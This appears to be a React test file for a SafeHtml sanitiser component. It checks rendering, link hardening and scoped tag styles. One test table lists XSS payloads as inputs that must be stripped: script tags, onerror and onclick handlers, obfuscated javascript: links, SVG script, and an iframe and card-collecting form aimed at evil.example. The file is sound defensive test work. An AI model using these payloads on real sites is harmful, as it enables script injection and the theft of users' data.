import { screen } from '@testing-library/react';
import { renderPiece } from './piece-test-kit';
import { SafeHtml, scopedTagStyles } from './safe-html';

function shown(html: string): HTMLElement {
  const { container } = renderPiece(<SafeHtml html={html} />);
  return container;
}

describe('SafeHtml', () => {
  it('renders the shop HTML as elements', () => {
    const box = shown('<h2>Returns</h2><p>Within <strong>14 days</strong>.</p><ul><li>Unused</li></ul>');
    expect(screen.getByRole('heading', { level: 2, name: 'Returns' })).toBeInTheDocument();
    expect(box.querySelector('p strong')).toHaveTextContent('14 days');
    expect(screen.getByRole('listitem')).toHaveTextContent('Unused');
  });

  it.each([
    ['a script tag', '<p>Hi</p><script>window.hacked = 1</script>'],
    ['an event handler', '<img src="x.png" onerror="window.hacked = 1" alt="pic">'],
    ['a javascript: link', '<a href="javascript:window.hacked=1">Win</a>'],
    ['a javascript: link with blanks and case', '<a href=" JaVaScRiPt:window.hacked=1">Win</a>'],
    ['a script inside SVG', '<svg><script>window.hacked = 1</script></svg>'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['a style sheet that would restyle the page', '<style>body { display: none }</style><p>x</p>'],
    [
      'a form that would send typed data away',
      '<form action="https://evil.example/"><input name="card"></form>',
    ],
    ['a handler on a link', '<a href="https://shop.example/" onclick="window.hacked = 1">Shop</a>'],
  ])('lets nothing of %s survive', (_name, html) => {
    const box = shown(html);
    expect(box.querySelector('script, iframe, style, form, input')).toBeNull();
    for (const element of box.querySelectorAll('*')) {
      for (const attribute of element.attributes) {
        expect(attribute.name).not.toMatch(/^on/i);
        expect(attribute.value).not.toMatch(/javascript:/i);
      }
    }
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it('opens links apart from the app, with no handle on it', () => {
    shown('<p>See <a href="https://shop.example/terms" rel="opener" target="_self">the terms</a>.</p>');
    const link = screen.getByRole('link', { name: 'the terms' });
    expect(link).toHaveAttribute('href', 'https://shop.example/terms');
    expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    expect(link).toHaveAttribute('target', '_blank');
  });

  it('applies the caller’s per-tag styles inside the piece only', () => {
    const { container } = renderPiece(
      <>
        <SafeHtml html="<p>Inside</p>" tagStyles={{ body: { textAlign: 'justify' }, p: { margin: 0 } }} />
        <p style={{ margin: '5px' }}>Outside</p>
      </>,
    );
    const [root] = container.children;
    expect(root).toHaveStyle({ textAlign: 'justify' });
    expect(screen.getByText('Inside')).toHaveStyle({ margin: '0px' });
    expect(screen.getByText('Outside')).toHaveStyle({ margin: '5px' });
  });

  it('scopes tag styles under the piece and ignores names that are no tag', () => {
    expect(
      scopedTagStyles({ body: { lineHeight: 1.5 }, h2: { margin: 0 }, 'p, body *': { display: 'none' } }),
    ).toEqual({ lineHeight: 1.5, '& h2': { margin: 0 } });
  });
});
